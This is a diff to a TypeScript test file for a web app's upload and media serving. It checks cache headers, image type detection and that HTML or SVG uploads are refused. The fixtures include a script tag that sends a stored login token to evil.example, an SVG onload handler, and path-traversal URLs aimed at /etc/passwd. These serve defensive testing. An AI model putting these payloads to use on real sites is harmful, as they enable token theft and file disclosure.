@@ -1,4 +1,4 @@
-import { brotliCompressSync, gzipSync } from 'node:zlib';
+import { brotliCompressSync, crc32, deflateSync, gzipSync } from 'node:zlib';
 import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
@@ -23,6 +23,28 @@ writeFileSync(join(www, 'chunk-QWERTY12.js'), 'export {};');
 writeFileSync(join(media, 'banners', 'banner-1.svg'), '<svg xmlns="http://www.w3.org/2000/svg"/>');
 
 const immutable = 'public, max-age=31536000, immutable';
+
+/** A one-pixel orange PNG, built chunk by chunk. */
+function onePixelPng(): Buffer {
+  const chunk = (type: string, data: Buffer) => {
+    const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
+    const length = Buffer.alloc(4);
+    length.writeUInt32BE(data.length);
+    const check = Buffer.alloc(4);
+    check.writeUInt32BE(crc32(body));
+    return Buffer.concat([length, body, check]);
+  };
+  const header = Buffer.alloc(13);
+  header.writeUInt32BE(1, 0);
+  header.writeUInt32BE(1, 4);
+  header.set([8, 2, 0, 0, 0], 8);
+  return Buffer.concat([
+    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
+    chunk('IHDR', header),
+    chunk('IDAT', deflateSync(Buffer.from([0, 0xff, 0x7a, 0x2f]))),
+    chunk('IEND', Buffer.alloc(0)),
+  ]);
+}
 
 describe('cache policy by file name', () => {
   it.each([
@@ -81,18 +103,62 @@ describe('the built app', () => {
 });
 
 describe('media and uploads', () => {
-  it('serves sample pictures under /media/ and uploaded files under /uploads/', async () => {
+  it('serves sample pictures under /media/, cached for a year', async () => {
     const { app } = await testApp({ mediaDir: media });
     const picture = await app.inject('/media/banners/banner-1.svg');
     expect(picture.statusCode).toBe(200);
     expect(picture.headers['content-type']).toMatch(/^image\/svg\+xml/);
-    expect(picture.headers['cache-control']).toBe('public, max-age=86400');
+    expect(picture.headers['cache-control']).toBe(immutable);
+  });
 
-    const uploadDir = app.market.uploadDir;
-    writeFileSync(join(uploadDir, 'f3a9c1.png'), Buffer.from([0x89, 0x50, 0x4e, 0x47]));
-    const upload = await app.inject('/uploads/f3a9c1.png');
-    expect(upload.statusCode).toBe(200);
-    expect(upload.rawPayload).toEqual(Buffer.from([0x89, 0x50, 0x4e, 0x47]));
+  const png = onePixelPng();
+  const jpeg = Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]), Buffer.from('JFIF\0', 'latin1'), Buffer.alloc(64)]);
+  const gif = Buffer.concat([Buffer.from('GIF89a', 'latin1'), Buffer.from([1, 0, 1, 0, 0, 0, 0]), Buffer.from(';')]);
+  const webp = Buffer.concat([Buffer.from('RIFF', 'latin1'), Buffer.from([26, 0, 0, 0]), Buffer.from('WEBPVP8L', 'latin1'), Buffer.alloc(18)]);
+  const script = '<script>fetch("https://evil.example/?t=" + localStorage.getItem("CapacitorStorage.token"))</script>';
+
+  it.each([
+    ['a PNG', 'avatars/9c1e2f.png', png, 'image/png'],
+    ['a PNG named .jpg', '7d0b55.jpg', png, 'image/png'],
+    ['a PNG with no extension', 'b41f0e', png, 'image/png'],
+    ['a JPEG', 'f3a9c1.jpg', jpeg, 'image/jpeg'],
+    ['a GIF', '0aa3d2.gif', gif, 'image/gif'],
+    ['a WebP picture', 'c7e8f9.webp', webp, 'image/webp'],
+  ])('serves %s uploaded as %s as %s, cached for a year', async (_case, name, bytes, type) => {
+    const { app } = await testApp();
+    mkdirSync(join(app.market.uploadDir, 'avatars'), { recursive: true });
+    writeFileSync(join(app.market.uploadDir, name), bytes);
+    const reply = await app.inject(`/uploads/${name}`);
+    expect(reply.statusCode).toBe(200);
+    expect(reply.headers['content-type']).toBe(type);
+    expect(reply.headers['cache-control']).toBe(immutable);
+    expect(reply.headers['x-content-type-options']).toBe('nosniff');
+    expect(reply.rawPayload.equals(bytes)).toBe(true);
+    expect((await app.inject({ method: 'HEAD', url: `/uploads/${name}` })).headers['content-type']).toBe(type);
+  });
+
+  it.each([
+    ['an HTML page', 'page.html', `<!doctype html>${script}`],
+    ['an SVG picture', 'drawing.svg', `<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)">${script}</svg>`],
+    ['HTML named .jpg', 'photo.jpg', `<html>${script}</html>`],
+    ['HTML named .png that starts like a PNG', 'almost.png', Buffer.concat([png.subarray(0, 4), Buffer.from(script)])],
+    ['an empty file', 'empty.gif', ''],
+    ['a hidden file', '.htaccess', png],
+  ])('does not serve %s', async (_case, name, content) => {
+    const { app } = await testApp();
+    writeFileSync(join(app.market.uploadDir, name), content);
+    const reply = await app.inject(`/uploads/${name}`);
+    expect(reply.statusCode).toBe(404);
+    expect(reply.headers['content-type']).toMatch(/^application\/json/);
+    expect(reply.body).not.toContain('<script>');
+  });
+
+  it('answers 404 for a missing upload and for the folder itself', async () => {
+    const { app } = await testApp();
+    mkdirSync(join(app.market.uploadDir, 'avatars'));
+    for (const url of ['/uploads/missing.png', '/uploads/avatars', '/uploads/']) {
+      expect((await app.inject(url)).statusCode, url).toBe(404);
+    }
   });
 
   it.each(['/media/%2e%2e/www/index.html', '/media/..%2fwww%2findex.html', '/uploads/%2e%2e/%2e%2e/%2e%2e/etc/passwd'])(
